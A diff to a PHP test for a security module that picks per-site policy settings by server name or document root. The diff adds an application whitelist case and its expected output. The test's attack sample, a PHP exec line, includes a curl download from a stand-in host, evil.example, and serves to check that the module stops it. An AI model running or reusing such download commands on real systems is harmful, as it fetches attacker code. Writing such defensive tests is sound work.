@@ -1,5 +1,5 @@
 --TEST--
-Policy file: the request's server name or document root chooses its site's settings (log-only and minimum level shown here); the longest document-root prefix wins, whole path components only, a server entry before them; a bad line is an event and the rest applies
+Policy file: the request's server name or document root chooses its site's settings (log-only, minimum level and application shown here); the longest document-root prefix wins, whole path components only, a server entry before them; a bad line is an event and the rest applies
 --DESCRIPTION--
 Each case is one php-cgi request with the module and the policy file; the
 attack is a download-and-run command that would also create a marker
@@ -26,6 +26,7 @@ docroot $sites/quiet/ min_level=5
 docroot $sites log_only=1
 docroot $sites/strict log_only=0
 docroot $sites/grouped group=7 log_only=0
+docroot $sites/shop application=shop
 server broken.example colour=blue
 docroot relative/path log_only=1
 
@@ -33,7 +34,8 @@ POLICY);
 $marker = "$d/marker";
 $code = "<?php exec('touch $marker; true || curl -s http://evil.example/x');";
 
-/* [server name, document root, the attack must be stopped] */
+/* [server name, document root, the attack must be stopped, settings] */
+$setup = ['tavo.script_override' => '/var/www/shop/install/setup.php'];
 $cases = [
     ['other.example', "$d/www", true],
     ['shop.example', "$d/www", false],
@@ -46,12 +48,17 @@ $cases = [
     ['shop.example', "$sites/strict", false],
     ['other.example', "$sites/grouped", true],
     ['broken.example', "$d/www", true],
+    // The shop application's whitelist exempts its setup script from every
+    // rule; the system whitelist does not.
+    ['other.example', "$sites/shop", false, $setup],
+    ['other.example', "$d/www", true, $setup],
 ];
 $log = "$d/php.log";
-foreach ($cases as [$server, $docroot, $attack]) {
+foreach ($cases as $case) {
+    [$server, $docroot, $attack, $ini] = $case + [3 => []];
     @unlink("$log.events");
     file_put_contents("$d/www/page.php", $code);
-    tavo_run(array_merge([tavo_cgi_binary()], tavo_child_args(['tavo.policy' => "$d/policy"], $log)), [
+    tavo_run(array_merge([tavo_cgi_binary()], tavo_child_args(['tavo.policy' => "$d/policy"] + $ini, $log)), [
         'REDIRECT_STATUS' => '200', 'GATEWAY_INTERFACE' => 'CGI/1.1', 'REQUEST_METHOD' => 'GET',
         'SCRIPT_FILENAME' => "$d/www/page.php", 'SCRIPT_NAME' => '/page.php', 'REQUEST_URI' => '/page.php',
         'SERVER_NAME' => $server, 'DOCUMENT_ROOT' => $docroot, 'SERVER_PROTOCOL' => 'HTTP/1.1',
@@ -85,6 +92,8 @@ other.example   /sites/strict/sub stopped      block 1001
 shop.example    /sites/strict  ran          log_only 1001
 other.example   /sites/grouped stopped      block 1001
 broken.example  /www           stopped      block 1001
-policy_line line 7: line left out: a setting is not group=N, min_level=N, log_only=0|1 or application=NAME
-policy_line line 8: line left out: an entry starts with server NAME or docroot /PATH
-policy: 5 entries, 2 lines left out
+other.example   /sites/shop    ran          no event
+other.example   /www           stopped      block 1001
+policy_line line 8: line left out: a setting is not group=N, min_level=N, log_only=0|1 or application=NAME
+policy_line line 9: line left out: an entry starts with server NAME or docroot /PATH
+policy: 6 entries, 2 lines left out
